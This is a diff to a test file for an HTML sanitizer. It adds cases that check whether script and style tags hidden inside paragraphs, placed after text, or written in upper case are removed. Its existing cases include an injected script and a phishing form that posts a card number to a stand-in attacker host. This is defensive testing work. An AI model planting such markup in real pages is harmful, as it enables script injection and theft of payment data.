@@ -32,6 +32,9 @@ describe('HtmlContent', () => {
   it.each([
     ['a script', '<script>document.title = "taken"</script>', 'document.title'],
     ['a style sheet', '<style>p { color: red }</style>', 'color: red'],
+    ['a script inside a paragraph', '<p>Rates <script>var rate = 1</script>today</p>', 'var rate'],
+    ['a style sheet after text', '<div>Rates<style type="text/css">.a{color:red}</style></div>', 'color:red'],
+    ['a style sheet in upper case', '<p>Rates <STYLE>p { color: red }</STYLE></p>', 'color: red'],
     [
       'a form and its fields',
       '<form action="https://evil.example"><label>Card number</label><input name="c"/><button>Send card</button></form>',
